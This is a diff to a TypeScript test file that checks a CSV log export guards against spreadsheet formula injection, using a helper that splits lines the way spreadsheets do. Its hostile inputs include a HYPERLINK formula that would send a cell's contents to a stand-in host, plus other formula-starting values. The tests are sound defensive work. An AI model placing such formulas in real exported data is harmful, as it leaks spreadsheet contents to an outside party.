@@ -48,10 +48,58 @@ describe('export field', () => {
     ['@SUM(A1)', "'@SUM(A1)"],
     ['\tcmd', "'\tcmd"],
     ['=a;b', `"'=a;b"`],
+    ['Sala 1, 2', '"Sala 1, 2"'],
+    ['a,=1+2', `"a,'=1+2"`],
+    ['=x,-1,b', `"'=x,'-1,b"`],
     ['Porta-1 = ok', 'Porta-1 = ok'],
     ["it's", "it's"],
   ])('%j is written as %j', (value, written) => {
     expect(exportField(value)).toBe(written);
+  });
+});
+
+/** Cells of one line as a spreadsheet reads them: split on any of `separators`, quotes only at a cell's start. */
+function readCells(line: string, separators: string): string[] {
+  const cells: string[] = [];
+  let at = 0;
+  while (at <= line.length) {
+    let cell = '';
+    if (line[at] === '"') {
+      at++;
+      while (at < line.length && !(line[at] === '"' && line[at + 1] !== '"')) {
+        cell += line[at];
+        at += line[at] === '"' ? 2 : 1;
+      }
+      at++;
+    }
+    while (at < line.length && !separators.includes(line[at]!)) cell += line[at++];
+    cells.push(cell);
+    at++;
+  }
+  return cells;
+}
+
+describe('export line read by spreadsheets', () => {
+  const hostile = ['x,=HYPERLINK("http://e.example/?"&A1,"ok")', 'a,+1', 'a;@SUM(A1)', 'b, -2', '=1,2'];
+
+  it.each([
+    ['";"', ';'],
+    ['","', ','],
+    ['";" and ","', ';,'],
+  ])('no cell of a hostile name starts a formula for a reader splitting on %s', (_label, separators) => {
+    for (const device of hostile) {
+      const line = exportLine({ date: formatLogDate(dec19(9, 0)), device, type: 'Acesso', action: 'Ok' });
+      const cells = readCells(line.slice(0, -2), separators);
+      expect(
+        cells.filter((cell) => /^[=+\-@\t\r]/.test(cell)),
+        `${device} → ${line}`,
+      ).toEqual([]);
+    }
+  });
+
+  it('a semicolon reader gets the device name back whole, only with the apostrophes of the guard', () => {
+    const line = exportLine({ date: formatLogDate(dec19(9, 0)), device: 'a,+1', type: 'Acesso', action: 'Ok' });
+    expect(readCells(line.slice(0, -2), ';')).toEqual(['Thu Dec 19 2024', "a,'+1", 'Acesso', 'Ok']);
   });
 });
 
